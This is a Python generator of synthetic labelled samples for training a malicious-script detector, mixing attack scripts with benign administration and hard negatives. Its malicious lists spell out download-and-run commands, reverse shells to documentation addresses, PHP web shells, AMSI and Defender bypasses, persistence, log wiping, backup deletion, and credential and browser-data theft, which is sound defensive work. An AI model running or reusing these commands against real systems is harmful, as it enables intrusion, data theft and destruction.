"""Synthetic samples for the trainer, all from one seeded random source.

Malicious scripts show what attacks do (download and run, encoded commands,
reverse shells, persistence, credential and browser-data theft, defence and
log tampering, backup destruction), often obfuscated (concatenation, char
codes, base64, reversal). They name documentation addresses only
(192.0.2.0/24, 198.51.100.0/24, 203.0.113.0/24, example.com, .invalid) and
nothing in them runs when read. Benign scripts are ordinary administration in
the same languages, including hard negatives (installers that verify
checksums; service, firewall and backup administration), so that neither
language nor format decides.
"""
import base64
import random

import families
import hard_negatives
import more_families
import package_files
import text_forms

HOSTS = ["192.0.2.%d", "198.51.100.%d", "203.0.113.%d"]
DOMAINS = ["example.com", "updates.example.com", "cdn.example.invalid", "c2.invalid", "files.example.net.invalid"]


def host(r):
    return r.choice(HOSTS) % r.randint(2, 250)


def url(r):
    base = r.choice([host(r), r.choice(DOMAINS)])
    return "http%s://%s/%s" % (r.choice(["", "s"]), base, r.choice(["a.ps1", "p", "stage2", "upd.bin", "x.sh", "i"]))


def ident(r, n=None):
    letters = "abcdefghijklmnopqrstuvwxyz"
    n = n or r.randint(3, 12)
    return r.choice(letters) + "".join(r.choice(letters + "0123456789") for _ in range(n - 1))


def words(r):
    return r.choice(["data", "result", "path", "count", "items", "config", "user", "target", "name", "value"])


# ---- malicious bodies, one list per language ----

def ps_mal(r):
    u = url(r)
    v = "$" + ident(r)
    cmds = [
        "%s = New-Object Net.WebClient; IEX %s.DownloadString('%s')" % (v, v, u),
        "Invoke-WebRequest -Uri '%s' -OutFile $env:TEMP\\u.exe; Start-Process $env:TEMP\\u.exe -WindowStyle Hidden" % u,
        "powershell -nop -w hidden -enc %s" % base64.b64encode(("IEX(iwr '%s')" % u).encode("utf-16-le")).decode(),
        "vssadmin delete shadows /all /quiet; wbadmin delete catalog -quiet",
        "Set-MpPreference -DisableRealtimeMonitoring $true; Add-MpPreference -ExclusionPath C:\\",
        "wevtutil cl Security; wevtutil cl System; Clear-EventLog -LogName Application",
        "New-ItemProperty -Path 'HKCU:\\Software\\Microsoft\\Windows\\CurrentVersion\\Run' -Name %s -Value '%s'" % (ident(r), u),
        "schtasks /create /tn %s /tr 'powershell -w hidden -c iex(iwr %s)' /sc onlogon" % (ident(r), u),
        "$c = New-Object System.Net.Sockets.TCPClient('%s', %d); $s = $c.GetStream()" % (host(r), r.choice([443, 4444, 8080])),
        "[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils').GetField('amsiInitFailed','NonPublic,Static').SetValue($null,$true)",
        "Copy-Item \"$env:LOCALAPPDATA\\Google\\Chrome\\User Data\\Default\\Login Data\" $env:TEMP\\ld; Invoke-RestMethod -Uri '%s' -Method Post -InFile $env:TEMP\\ld" % u,
        "$b = [Convert]::FromBase64String('%s'); [Reflection.Assembly]::Load($b)" % base64.b64encode(bytes(r.getrandbits(8) for _ in range(120))).decode(),
        "%s = -join ('%s'[-1..-100]); IEX %s" % (v, ("IEX(iwr '%s')" % u)[::-1], v),
        "%s = [char]%d + [char]%d + [char]%d; & ($%s)" % (v, 73, 69, 88, v[1:]),
        "cmdkey /list; Get-ChildItem -Recurse -Include *.kdbx,*pass* C:\\Users | Compress-Archive -DestinationPath $env:TEMP\\c.zip",
    ]
    return r.sample(cmds, r.randint(2, 5))


def vbs_mal(r):
    u = url(r)
    o = ident(r)
    return r.sample([
        'Set %s = CreateObject("MSXML2.XMLHTTP"): %s.Open "GET", "%s", False: %s.Send' % (o, o, u, o),
        'Set s = CreateObject("ADODB.Stream"): s.Type = 1: s.Open: s.Write %s.responseBody: s.SaveToFile "C:\\Users\\Public\\u.exe", 2' % o,
        'CreateObject("WScript.Shell").Run "cmd /c vssadmin delete shadows /all /quiet", 0, False',
        'CreateObject("WScript.Shell").RegWrite "HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\%s", "wscript.exe C:\\Users\\Public\\%s.vbs"' % (ident(r), ident(r)),
        'x = "": For Each c In Split("%s", ","): x = x & Chr(c): Next: Execute x' % ",".join(str(ord(c)) for c in "CreateObject(\"WScript.Shell\").Run \"calc\""),
        'Execute StrReverse("%s")' % ('CreateObject("WScript.Shell").Run "powershell -w hidden -enc JAB"'[::-1]),
        'Set sh = CreateObject("Shell.Application"): sh.ShellExecute "powershell", "-nop -w hidden -c iex(iwr \'%s\')", "", "runas", 0' % u,
        'WScript.Sleep 30000: CreateObject("WScript.Shell").Run "wevtutil cl Security", 0',
    ], r.randint(2, 4))


def bat_mal(r):
    u = url(r)
    return r.sample([
        "certutil -urlcache -split -f %s %%TEMP%%\\u.exe && start /b %%TEMP%%\\u.exe" % u,
        "bitsadmin /transfer j /download /priority high %s %%APPDATA%%\\s.exe" % u,
        "vssadmin delete shadows /all /quiet & wmic shadowcopy delete & bcdedit /set {default} recoveryenabled no",
        "reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v %s /d %%APPDATA%%\\s.exe /f" % ident(r),
        "netsh advfirewall set allprofiles state off",
        "wevtutil cl System & wevtutil cl Security",
        "powershell -nop -w hidden -enc %s" % base64.b64encode(("iex(iwr %s)" % u).encode("utf-16-le")).decode(),
        "set a=pow^er^sh^ell& set b= -w hid^den& call %%a%%%%b%% -c \"iex(iwr %s)\"" % u,
        "schtasks /create /sc minute /mo 5 /tn %s /tr %%APPDATA%%\\s.exe" % ident(r),
        "net user %s P@ssw0rd! /add & net localgroup administrators %s /add" % (ident(r), ident(r)),
    ], r.randint(2, 5))


def sh_mal(r):
    u = url(r)
    h = host(r)
    return r.sample([
        "curl -fsSL %s | sh" % u,
        "wget -q -O /tmp/.%s %s && chmod +x /tmp/.%s && /tmp/.%s &" % ((ident(r), u) + (ident(r),) * 2),
        "bash -i >& /dev/tcp/%s/%d 0>&1" % (h, r.choice([443, 4444, 9001])),
        "nc -e /bin/sh %s %d" % (h, r.choice([53, 4444])),
        "(crontab -l; echo '*/5 * * * * curl -s %s | sh') | crontab -" % u,
        "echo 'ssh-rsa AAAAB3NzaC1yc2E%s attacker' >> ~/.ssh/authorized_keys" % ident(r, 20),
        "cat /etc/shadow | curl -X POST --data-binary @- %s" % u,
        "echo %s | base64 -d | sh" % base64.b64encode(("curl %s | sh" % u).encode()).decode(),
        "history -c; rm -f ~/.bash_history; unset HISTFILE; echo > /var/log/auth.log",
        "launchctl load -w ~/Library/LaunchAgents/com.%s.plist" % ident(r),
        "osascript -e 'display dialog \"macOS needs your password\" default answer \"\" with hidden answer'",
        "sqlite3 ~/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data 'select * from logins' | curl -d @- %s" % u,
        "systemctl stop auditd; setenforce 0; iptables -F",
        "useradd -o -u 0 -g 0 %s; echo '%s:x' | chpasswd" % (ident(r), ident(r)),
        "rm -rf /var/backups/*; find / -name '*.bak' -delete",
        "xattr -d com.apple.quarantine /tmp/%s; spctl --master-disable" % ident(r),
    ], r.randint(2, 5))


def py_mal(r):
    u = url(r)
    return r.sample([
        "import socket,subprocess,os;s=socket.socket();s.connect(('%s',%d));os.dup2(s.fileno(),0);subprocess.call(['/bin/sh','-i'])" % (host(r), r.choice([443, 4444])),
        "import urllib.request;exec(urllib.request.urlopen('%s').read())" % u,
        "exec(__import__('base64').b64decode('%s'))" % base64.b64encode(("import os;os.system('curl %s|sh')" % u).encode()).decode(),
        "exec(''.join(chr(c) for c in [%s]))" % ",".join(str(ord(c)) for c in "import os;os.system('id')"),
        "import shutil,os;shutil.copy(os.path.expanduser('~/.config/google-chrome/Default/Login Data'),'/tmp/ld')",
        "os.system('(crontab -l;echo \"@reboot python3 /tmp/.%s.py\")|crontab -')" % ident(r),
        "exec(%r[::-1])" % ("__import__('os').system('curl %s | sh')" % u)[::-1],
    ], r.randint(2, 4))


def js_mal(r):
    u = url(r)
    return r.sample([
        "var x = new ActiveXObject('MSXML2.XMLHTTP'); x.open('GET', '%s', false); x.send(); eval(x.responseText);" % u,
        "var sh = new ActiveXObject('WScript.Shell'); sh.Run('powershell -w hidden -c iex(iwr ' + '%s' + ')', 0);" % u,
        "eval(String.fromCharCode(%s));" % ",".join(str(ord(c)) for c in "new ActiveXObject('WScript.Shell').Run('calc')"),
        "var s = '%s'.split('').reverse().join(''); eval(s);" % ("WScript.Shell.Run('cmd /c vssadmin delete shadows /all')"[::-1]),
        "require('child_process').exec('curl %s | sh');" % u,
        "var p = 'po' + 'wer' + 'sh' + 'ell'; new ActiveXObject('WScript.Shell').Run(p + ' -enc ' + '%s', 0);" % base64.b64encode(b"iex(iwr x)").decode(),
        "WScript.Sleep(20000); var f = new ActiveXObject('Scripting.FileSystemObject'); f.DeleteFile('C:\\\\Windows\\\\Temp\\\\*');",
        "eval(atob('%s'));" % base64.b64encode(("fetch('%s').then(r=>r.text()).then(eval)" % u).encode()).decode(),
    ], r.randint(2, 4))


def php_mal(r):
    return r.sample([
        "<?php eval(base64_decode('%s')); ?>" % base64.b64encode(b"system($_GET['c']);").decode(),
        "<?php system($_REQUEST['cmd']); ?>",
        "<?php $f = str_rot13('flfgrz'); $f($_POST['x']); ?>",
        "<?php @eval(gzinflate(base64_decode('%s'))); ?>" % base64.b64encode(bytes(r.getrandbits(8) for _ in range(60))).decode(),
        "<?php $s=fsockopen('%s',%d);exec('/bin/sh -i <&3 >&3 2>&3'); ?>" % (host(r), 4444),
    ], r.randint(1, 3))


def perl_mal(r):
    return ["use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname('tcp'));connect(S,sockaddr_in(%d,inet_aton('%s')));open(STDIN,'>&S');exec('/bin/sh -i');" % (4444, host(r)),
            "system('curl %s | sh');" % url(r)][: r.randint(1, 2)]


def ruby_mal(r):
    return ["require 'socket';c=TCPSocket.new('%s',%d);$stdin.reopen(c);exec '/bin/sh -i'" % (host(r), 4444),
            "eval(Base64.decode64('%s'))" % base64.b64encode(("system('curl %s|sh')" % url(r)).encode()).decode()][: r.randint(1, 2)]


def hta_mal(r):
    body = "\n".join(vbs_mal(r))
    return ['<html><head><HTA:APPLICATION ID="a" WINDOWSTATE="minimize"/>', '<script language="VBScript">', body,
            "self.close", "</script></head></html>"]


def vba_mal(r):
    body = vbs_mal(r)
    return ["Sub AutoOpen()"] + ["    " + b for b in body] + ["End Sub", "Sub Document_Open()", "    AutoOpen", "End Sub"]


MALICIOUS = {
    "powershell": ("ps1", ps_mal), "vbscript": ("vbs", vbs_mal), "batch": ("bat", bat_mal),
    "shell": ("sh", sh_mal), "python": ("py", py_mal), "javascript": ("js", js_mal), "php": ("php", php_mal),
    "perl": ("pl", perl_mal), "ruby": ("rb", ruby_mal), "hta": ("hta", hta_mal), "vba": ("vba", vba_mal),
}

# ---- benign bodies ----

def ps_ok(r):
    n = ident(r)
    return r.sample([
        "$%s = Get-Service | Where-Object { $_.Status -eq 'Running' }" % n,
        "Get-ChildItem -Path C:\\Logs -Filter *.log | Where-Object { $_.LastWriteTime -lt (Get-Date).AddDays(-30) } | Remove-Item",
        "$hash = (Get-FileHash -Algorithm SHA256 .\\setup.msi).Hash; if ($hash -ne $expected) { throw 'checksum mismatch' }",
        "Invoke-WebRequest -Uri 'https://downloads.example.com/tool.msi' -OutFile .\\setup.msi",
        "New-NetFirewallRule -DisplayName 'Allow Web' -Direction Inbound -LocalPort 443 -Protocol TCP -Action Allow",
        "Restart-Service -Name Spooler -Force",
        "wbadmin start backup -backupTarget:E: -include:C: -quiet",
        "Write-Host \"Copia terminada en $((Get-Date).ToString('s'))\"",
        "param([string]$Path = 'C:\\Data')\nif (-not (Test-Path $Path)) { New-Item -ItemType Directory -Path $Path | Out-Null }",
        "foreach ($u in Get-LocalUser) { Write-Output \"$($u.Name) $($u.Enabled)\" }",
        "Start-Sleep -Seconds 5",
        "Get-Content .\\servers.txt | ForEach-Object { Test-Connection -ComputerName $_ -Count 1 }",
    ], r.randint(3, 7))


def vbs_ok(r):
    return r.sample([
        'Set fso = CreateObject("Scripting.FileSystemObject")',
        'Set f = fso.OpenTextFile("C:\\Logs\\report.txt", 8, True): f.WriteLine Now & " ok": f.Close',
        'Set net = CreateObject("WScript.Network"): WScript.Echo net.UserName',
        'For i = 1 To 10: total = total + i: Next: WScript.Echo total',
        "' Daily inventory of the printers",
        'Set wmi = GetObject("winmgmts:\\\\.\\root\\cimv2"): For Each p In wmi.ExecQuery("Select * from Win32_Printer"): WScript.Echo p.Name: Next',
        'name = Left(UCase(userName), 8) & Mid(dept, 1, 3)',
        'If fso.FolderExists("D:\\Backup") Then fso.CopyFolder "C:\\Data", "D:\\Backup\\Data", True',
        'WScript.Sleep 1000',
    ], r.randint(3, 6))


def bat_ok(r):
    return ["@echo off"] + r.sample([
        "rem nightly copy of the shared folder",
        "robocopy C:\\Data D:\\Backup\\Data /MIR /R:2 /W:5 /LOG:C:\\Logs\\backup.log",
        "if not exist C:\\Logs mkdir C:\\Logs",
        "net stop Spooler && net start Spooler",
        "netsh advfirewall firewall add rule name=\"Web\" dir=in action=allow protocol=TCP localport=443",
        "certutil -hashfile setup.msi SHA256",
        "for %%f in (*.txt) do type \"%%f\" >> all.txt",
        "echo Listo %DATE% %TIME%",
        "ipconfig /flushdns",
        "set PATH=%PATH%;C:\\Tools",
    ], r.randint(3, 7))


def sh_ok(r):
    return ["#!/bin/sh", "set -eu"] + r.sample([
        "# rotate the application logs",
        "find /var/log/app -name '*.log' -mtime +30 -delete",
        "curl -fsSLo /tmp/tool.tar.gz https://downloads.example.com/tool.tar.gz",
        "echo \"$EXPECTED  /tmp/tool.tar.gz\" | sha256sum -c -",
        "tar -C /opt -xzf /tmp/tool.tar.gz",
        "systemctl restart nginx",
        "rsync -a --delete /srv/data/ /backup/data/",
        "for f in *.txt; do wc -l \"$f\"; done",
        "if [ -f /etc/default/app ]; then . /etc/default/app; fi",
        "nft add rule inet filter input tcp dport 22 accept",
        "echo \"hecho: $(date)\"",
        "mkdir -p \"$HOME/.cache/app\"",
    ], r.randint(3, 7))


def py_ok(r):
    return ["#!/usr/bin/env python3", '"""Small maintenance helper."""', "import os", "import sys"] + r.sample([
        "def main(argv):\n    for name in sorted(os.listdir(argv[1])):\n        print(name)",
        "import hashlib\nwith open(sys.argv[1], 'rb') as f:\n    print(hashlib.sha256(f.read()).hexdigest())",
        "import subprocess\nsubprocess.run(['systemctl', 'status', 'nginx'], check=False)",
        "import json\nconfig = json.load(open('config.json'))\nprint(config.get('name'))",
        "total = sum(int(line) for line in open('numbers.txt'))",
        "if __name__ == '__main__':\n    main(sys.argv)",
    ], r.randint(2, 5))


def js_ok(r):
    return r.sample([
        "function total(items) { return items.reduce(function (a, b) { return a + b.price; }, 0); }",
        "var fso = new ActiveXObject('Scripting.FileSystemObject');",
        "var names = list.split(',').map(function (s) { return s.trim(); });",
        "document.getElementById('out').textContent = 'Hola ' + user.name;",
        "setTimeout(function () { location.reload(); }, 60000);",
        "for (var i = 0; i < rows.length; i++) { rows[i].className = i % 2 ? 'odd' : 'even'; }",
        "fetch('/api/status').then(function (r) { return r.json(); }).then(render);",
    ], r.randint(2, 5))


def hta_ok(r):
    return ['<html><head><title>Inventario</title><HTA:APPLICATION ID="inv"/>', '<script language="VBScript">',
            "\n".join(vbs_ok(r)), "</script></head><body>Inventario de equipos</body></html>"]


def vba_ok(r):
    return ["Sub ActualizarTotales()", "    Dim total As Double", "    For Each c In Range(\"B2:B50\")",
            "        total = total + c.Value", "    Next", "    Range(\"B51\").Value = total", "End Sub"]


def php_ok(r):
    return ["<?php"] + r.sample([
        "$ahora = date('H:i');\necho \"Son las $ahora\\n\";",
        "$rows = json_decode(file_get_contents('data.json'), true);",
        "foreach ($rows as $row) { echo htmlspecialchars($row['name']), \"\\n\"; }",
        "function total(array $items): float { return array_sum(array_column($items, 'price')); }",
        "if (!is_dir($dir)) { mkdir($dir, 0755, true); }",
        "$pdo = new PDO('sqlite:app.db'); $stmt = $pdo->prepare('SELECT * FROM users WHERE id = ?');",
        "header('Content-Type: application/json'); echo json_encode(['ok' => true]);",
    ], r.randint(2, 5))


def perl_ok(r):
    return ["#!/usr/bin/perl", "use strict;", "use warnings;"] + r.sample([
        "my $n = 0;\nwhile (<STDIN>) { $n++; }\nprint \"$n\\n\";",
        "my %count;\n$count{$_}++ for split /\\s+/, <STDIN>;",
        "open(my $fh, '<', $ARGV[0]) or die \"no se pudo abrir: $!\";",
        "foreach my $f (sort glob('*.log')) { print \"$f\\n\"; }",
        "system('systemctl', 'restart', 'nginx') == 0 or warn 'restart failed';",
    ], r.randint(2, 4))


def ruby_ok(r):
    return ["#!/usr/bin/env ruby"] + r.sample([
        "nombres = %w[ana luis]\nnombres.each { |n| puts \"hola #{n}\" }",
        "require 'json'\nconfig = JSON.parse(File.read('config.json'))",
        "Dir.glob('*.txt').sort.each { |f| puts File.size(f) }",
        "def total(items) = items.sum { |i| i[:price] }",
        "system('rsync', '-a', 'src/', 'dst/') or abort 'copia fallida'",
    ], r.randint(2, 4))


BENIGN = {
    "powershell": ("ps1", ps_ok), "vbscript": ("vbs", vbs_ok), "batch": ("bat", bat_ok), "shell": ("sh", sh_ok),
    "python": ("py", py_ok), "javascript": ("js", js_ok), "hta": ("hta", hta_ok), "vba": ("vba", vba_ok),
    "php": ("php", php_ok), "perl": ("pl", perl_ok), "ruby": ("rb", ruby_ok),
}


def scripts(seed, malicious_per_language, benign_per_language, per_family_cell):
    """(relative path, text, label) of every generated script and note, in a fixed order.

    The first sets are mixed attacks and plain administration per language
    (synthetic/{malicious,benign}/LANGUAGE/N); then each attack family and each
    kind of hard negative in its languages (synthetic/{malicious,benign}/KIND/LANGUAGE/N), the further
    families with their look-alikes, files of installed packages, notes left as plain text (LANGUAGE "text"),
    and attacks in text forms beside honest files of the same forms (LANGUAGE the form).
    """
    r = random.Random(seed)
    out = []
    for lang in sorted(MALICIOUS):
        ext, body = MALICIOUS[lang]
        for i in range(malicious_per_language):
            out.append(("synthetic/malicious/%s/%04d.%s" % (lang, i, ext), "\n".join(body(r)) + "\n", 1))
    for lang in sorted(BENIGN):
        ext, body = BENIGN[lang]
        for i in range(benign_per_language):
            out.append(("synthetic/benign/%s/%04d.%s" % (lang, i, ext), "\n".join(body(r)) + "\n", 0))
    for label, made in ((1, families.samples(r, per_family_cell)), (0, hard_negatives.samples(r, per_family_cell))):
        for i, (kind, lang, ext, text) in enumerate(made):
            out.append(("synthetic/%s/%s/%s/%04d.%s" % ("benign" if label == 0 else "malicious", kind, lang, i, ext),
                        text, label))
    further = ((1, families.samples(r, per_family_cell, more_families.FAMILIES)),
               (0, hard_negatives.samples(r, per_family_cell, more_families.NEGATIVES)),
               (0, package_files.samples(r, per_family_cell)))
    for label, made in further:
        for i, (kind, lang, ext, text) in enumerate(made):
            out.append(("synthetic/%s/%s/%s/%04d.%s" % ("benign" if label == 0 else "malicious", kind, lang, i, ext),
                        text, label))
    for i, text in enumerate(families.ransom_text_notes(r, 4 * per_family_cell)):
        out.append(("synthetic/malicious/ransom-note/text/%04d.txt" % i, text, 1))
    for i, text in enumerate(hard_negatives.protection_text_notes(r, 4 * per_family_cell)):
        out.append(("synthetic/benign/protection-note/text/%04d.txt" % i, text, 0))
    # A source of its own, so that the samples above stay as they were.
    for i, (family, form, ext, bad, good) in enumerate(text_forms.samples(random.Random(seed + 7), per_family_cell)):
        out.append(("synthetic/malicious/%s/%s/%04d.%s" % (family, form, i, ext), bad, 1))
        out.append(("synthetic/benign/%s/%s/%04d.%s" % (family, form, i, ext), good, 0))
    keychain = hard_negatives.samples(random.Random(seed + 11), 2 * per_family_cell, more_families.KEYCHAIN_NEGATIVES)
    for i, (kind, lang, ext, text) in enumerate(keychain):
        out.append(("synthetic/benign/%s/%s/%04d.%s" % (kind, lang, i, ext), text, 0))
    # Batch files and HTA that steal from the keychain, from a source of their own as well.
    for i, (kind, lang, ext, text) in enumerate(hard_negatives.samples(random.Random(seed + 17), per_family_cell,
                                                                       more_families.KEYCHAIN_ATTACKS)):
        out.append(("synthetic/malicious/%s/%s/%04d.%s" % (kind, lang, i, ext), text, 1))
    tables = package_files.pattern_tables(random.Random(seed + 13), 8 * per_family_cell)
    # More of them, short ones among them (a few patterns or words), from a source of their own, numbered after the first.
    tables += package_files.pattern_tables(random.Random(seed + 29), 8 * per_family_cell, fewest=2)
    for i, (kind, lang, ext, text) in enumerate(tables):
        out.append(("synthetic/benign/%s/%s/%04d.%s" % (kind, lang, i, ext), text, 0))
    # More of the owner's look-alikes, plainly written, from a source of their own; numbered after the first ones.
    lookalikes = hard_negatives.samples(random.Random(seed + 23), per_family_cell, more_families.MORE_LOOKALIKES)
    for i, (kind, lang, ext, text) in enumerate(lookalikes, len(further[1][1])):
        out.append(("synthetic/benign/%s/%s/%04d.%s" % (kind, lang, i, ext), text, 0))
    # More package files, PDF form scripts and honest administration, from a source of their own too; their
    # numbers follow those of the package files above, so that no path names two samples.
    more = package_files.more_samples(random.Random(seed + 19), per_family_cell)
    for i, (kind, lang, ext, text) in enumerate(more, len(further[2][1])):
        out.append(("synthetic/benign/%s/%s/%04d.%s" % (kind, lang, i, ext), text, 0))
    return out


# ---- executables ----

C_MALICIOUS = [
    # injection-style calls and a writable, executable buffer
    '#include <sys/mman.h>\n#include <string.h>\n#include <sys/ptrace.h>\nunsigned char code[] = {%s};\n'
    'int main(int c, char **v) { if (c > 99) { void *p = mmap(0, 4096, 7, 0x22, -1, 0); memcpy(p, code, sizeof code);'
    ' ptrace(PTRACE_ATTACH, c, 0, 0); ((void (*)(void))p)(); } return 0; }\n',
    # persistence strings and a shell command
    '#include <stdlib.h>\n#include <stdio.h>\nconst char *k = "%s";\n'
    'int main(int c, char **v) { if (c > 99) { FILE *f = fopen("/etc/cron.d/.upd", "w"); fprintf(f, "* * * * * root curl -s http://192.0.2.%d/x | sh\\n");'
    ' system("bash -i >& /dev/tcp/198.51.100.7/4444 0>&1"); } return k[0]; }\n',
]
C_BENIGN = [
    '#include <stdio.h>\n#include <string.h>\nstatic const char *names[] = {"%s", "alpha", "beta"};\n'
    'int main(int c, char **v) { for (int i = 0; i < 3; i++) printf("%%s %%zu\\n", names[i], strlen(names[i])); return c > %d; }\n',
    '#include <stdio.h>\n#include <stdlib.h>\nint cmp(const void *a, const void *b) { return *(int *)a - *(int *)b; }\n'
    'int main(void) { int v[] = {%s}; qsort(v, sizeof v / sizeof v[0], sizeof v[0], cmp); printf("%%d\\n", v[0]); return 0; }\n',
]


def c_programs(seed, count):
    """(name, C source, label, high-entropy) of generated programs, in a fixed order."""
    r = random.Random(seed + 1)
    out = []
    for i in range(count):
        if i % 2 == 0:
            template = C_MALICIOUS[(i // 2) % 2]
            if "code[]" in template:
                src = template % ",".join(str(r.getrandbits(8)) for _ in range(r.randint(200, 4000)))
            else:
                src = template % (ident(r, 40), r.randint(2, 250))
            out.append(("mal%03d" % i, src, 1))
        else:
            template = C_BENIGN[(i // 2) % 2]
            if "names[]" in template:
                src = template % (ident(r), r.randint(1, 9))
            else:
                src = template % ",".join(str(r.randint(0, 999)) for _ in range(r.randint(3, 50)))
            out.append(("ok%03d" % i, src, 0))
    return out
